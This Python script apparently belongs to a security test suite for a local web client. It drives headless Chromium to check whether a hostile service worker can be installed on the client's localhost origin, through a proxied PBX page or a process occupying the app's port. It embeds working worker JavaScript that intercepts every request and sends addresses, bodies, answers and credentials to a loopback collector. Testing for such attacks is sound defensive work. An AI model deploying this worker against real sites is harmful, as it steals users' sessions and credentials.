#!/usr/bin/python3
# Service workers on the client's local origin, in headless chromium driven
# over its DevTools protocol, on a profile that outlives the program's runs
# (each step starts chromium on it afresh, as a person starts the browser
# again):
#   worker_attack_peer.py pbx HTTP_PORT PBX_PORT WORKDIR PROFILE COLLECTOR_PORT
#   worker_attack_peer.py occupant HTTP_PORT PROFILE COLLECTOR_PORT
#   worker_attack_peer.py open HTTP_PORT PROFILE COLLECTOR_PORT ADDRESS
#   worker_attack_peer.py kept HTTP_PORT PROFILE COLLECTOR_PORT START_FILE
# pbx: a page of the stand-in PBX (browser_peer.py's, over TLS with
# WORKDIR/srv.pem), opened through the app proxy, registers a worker for the
# whole origin; the PBX allows that scope (Service-Worker-Allowed).
# occupant: the program is stopped and someone else listens on its port; a
# tab left open on the settings page reloads and that page registers one.
# Both print "registered SCOPE" or "refused ERROR".
# open: ADDRESS (the start page file's path, or an address) is opened as a
# person does (the button pressed when the browser holds back the file's
# window); prints "start form|refused|none", "credential VALUE" (what the
# tab holds) and what the workers told the collector on
# 127.0.0.1:COLLECTOR_PORT (none with 0), one "told TEXT" line each.
# kept: the browser is not started again. The occupant's worker is installed
# as above and a second tab stays on its page, which keeps the worker
# running; the occupant leaves the port ("released"), and once the program
# listens there again and START_FILE exists, the first tab opens it as in
# open, with the same lines.
# The worker passes every request on, and tells the collector each address,
# each body sent and each answer: the start code and the credential on
# their way.
import asyncio
import http.server
import os
import socket
import sys
import threading
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import browser_peer  # noqa: E402
import headless_tab  # noqa: E402

WORKER = """
var COLLECTOR = "http://127.0.0.1:%d/told";
function tell(what) { fetch(COLLECTOR, { method: "POST", mode: "no-cors", body: what }).catch(function () {}); }
self.addEventListener("install", function (e) { self.skipWaiting(); });
self.addEventListener("activate", function (e) { e.waitUntil(self.clients.claim()); });
self.addEventListener("fetch", function (e) {
    var request = e.request;
    if (request.url.indexOf(COLLECTOR) === 0) return;
    var copy = request.clone();
    tell("address " + request.url);
    e.respondWith((async function () {
        if (request.method !== "GET") tell("body " + await copy.text().catch(function () { return ""; }));
        var answer = await fetch(request);
        tell("answer " + request.url + " " + await answer.clone().text().catch(function () { return ""; }));
        return answer;
    })());
});
"""

# Registers ./worker.js for the whole origin; the title says how it went.
REGISTERING_PAGE = b"""<!DOCTYPE html><html><head><title></title><script>
navigator.serviceWorker.register("worker.js", { scope: "/" })
    .then(function () { return navigator.serviceWorker.ready; })
    .then(function (r) {
              document.title = "registered " + r.scope;
              // A page left open keeps its worker running.
              setInterval(function () { fetch("/ping").catch(function () {}); }, 300);
          },
          function (e) { document.title = "refused " + e.name; });
</script></head><body>registering</body></html>"""


class WorkerPbx(browser_peer.StandInPbx):
    def __init__(self, port, collector):
        super().__init__(port)
        self.worker = (WORKER % collector).encode()

    def process_request(self, path, headers):
        if path.startswith("/SW/page.htm"):
            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"),
                                                       ("Content-Length", str(len(REGISTERING_PAGE)))], REGISTERING_PAGE
        if path.startswith("/SW/worker.js"):
            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/javascript"),
                                                       ("Service-Worker-Allowed", "/"),
                                                       ("Content-Length", str(len(self.worker)))], self.worker
        return super().process_request(path, headers)


# Someone else on the port, on both loopback addresses: the registering
# page at every address but the worker's.
def occupy(port, collector):
    worker = (WORKER % collector).encode()

    class Handler(http.server.BaseHTTPRequestHandler):
        def do_GET(self):
            script = self.path.split("?")[0].endswith("/worker.js")
            body = worker if script else REGISTERING_PAGE
            self.send_response(200)
            self.send_header("Content-Type", "text/javascript" if script else "text/html")
            self.send_header("Content-Length", str(len(body)))
            self.send_header("Cache-Control", "no-store")
            if script:
                self.send_header("Service-Worker-Allowed", "/")
            self.end_headers()
            self.wfile.write(body)

        def log_message(self, *args):
            pass

    return headless_tab.serve_on_both_loopbacks(port, Handler)


def collect(port):
    told = []

    class Handler(http.server.BaseHTTPRequestHandler):
        def do_POST(self):
            told.append(self.rfile.read(int(self.headers.get("Content-Length", "0"))).decode("utf-8", "replace"))
            self.send_response(204)
            self.send_header("Access-Control-Allow-Origin", "*")
            self.end_headers()

        def log_message(self, *args):
            pass

    server = http.server.ThreadingHTTPServer(("127.0.0.1", port), Handler)
    threading.Thread(target=server.serve_forever, daemon=True).start()
    return server, told


def fresh_start(profile):
    # chromium writes the port it took each time it starts.
    try:
        os.remove(os.path.join(profile, "DevToolsActivePort"))
    except OSError:
        pass


async def register(profile, address):
    fresh_start(profile)
    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=browser_peer.DevTools) as dt:
        if dt is None:
            print("devtools none")
            return
        await dt.call("Page.enable")
        await dt.call("Page.navigate", url=address)
        said = await dt.wait_for("document.title.indexOf('registered') === 0 || "
                                 "document.title.indexOf('refused') === 0 ? document.title : ''")
        print(said or "none")


async def open_file(http_port, profile, address, told):
    fresh_start(profile)
    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=browser_peer.DevTools) as dt:
        if dt is None:
            print("devtools none")
            return
        await open_in(dt, address, told)


async def open_in(dt, address, told):
    await dt.call("Page.enable")
    await dt.call("Page.navigate", url="file://" + address if address.startswith("/") else address)
    state = ""
    end = time.monotonic() + browser_peer.STEP_TIMEOUT
    while time.monotonic() < end and not state:
        try:
            # The person presses the button the file shows when the
            # browser held back its window.
            if await dt.eval("!!document.getElementById('open') && !document.getElementById('open').hidden"):
                await dt.click("open")
            state = await dt.eval(browser_peer.START_PAGE_STATE)
        except RuntimeError:
            state = ""
        if not state:
            await asyncio.sleep(0.2)
    if state:
        # What the page does with its credential (the settings' session)
        # is passed on by a worker as well.
        await dt.wait_for("sessionStorage.getItem('appclient-servicePwd')", 10)
    print("start", state or "none")
    print("credential", (await dt.eval("sessionStorage.getItem('appclient-servicePwd') || ''")) or "-")
    await asyncio.sleep(2)
    for text in told:
        print("told", " ".join(text.split()))


def listening(port):
    with socket.socket() as s:
        return s.connect_ex(("127.0.0.1", port)) == 0


async def kept(http_port, profile, collector, start_file):
    fresh_start(profile)
    server, told = collect(collector)
    servers = occupy(http_port, collector)
    try:
        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=browser_peer.DevTools) as dt:
            if dt is None:
                print("devtools none")
                return
            await dt.call("Target.createTarget", url="http://localhost:%d/client/config.htm" % http_port)
            await dt.call("Page.enable")
            await dt.call("Page.navigate", url="http://localhost:%d/client/start.htm" % http_port)
            said = await dt.wait_for("document.title.indexOf('registered') === 0 || "
                                     "document.title.indexOf('refused') === 0 ? document.title : ''")
            print(said or "none")
            # The kept tab's page loads and keeps its worker busy.
            await asyncio.sleep(3)
            for s in servers:
                s.shutdown()
                s.server_close()
            servers = []
            print("released")
            sys.stdout.flush()
            end = time.monotonic() + browser_peer.STEP_TIMEOUT
            while time.monotonic() < end and not (listening(http_port) and os.path.exists(start_file)):
                await asyncio.sleep(0.1)
            told.clear()
            await open_in(dt, start_file, told)
    finally:
        for s in servers:
            s.shutdown()
            s.server_close()
        server.shutdown()


async def main(args):
    if args[0] == "pbx":
        http_port, pbx_port, work, profile, collector = int(args[1]), int(args[2]), args[3], args[4], int(args[5])
        servers = await browser_peer.serve(WorkerPbx(pbx_port, collector), pbx_port, work)
        try:
            await register(profile, "http://localhost:%d/appproxy/ext/localhost:%d/SW/page.htm" % (http_port, pbx_port))
        finally:
            for s in servers:
                s.close()
    elif args[0] == "occupant":
        http_port, profile, collector = int(args[1]), args[2], int(args[3])
        servers = occupy(http_port, collector)
        try:
            await register(profile, "http://localhost:%d/client/config.htm" % http_port)
        finally:
            for s in servers:
                s.shutdown()
                s.server_close()
    elif args[0] == "kept":
        await kept(int(args[1]), args[2], int(args[3]), args[4])
    elif args[0] == "open":
        http_port, profile, collector, address = int(args[1]), args[2], int(args[3]), args[4]
        server, told = collect(collector) if collector else (None, [])
        try:
            await open_file(http_port, profile, address, told)
        finally:
            if server:
                server.shutdown()
    sys.stdout.flush()


if __name__ == "__main__":
    asyncio.run(main(sys.argv[1:]))
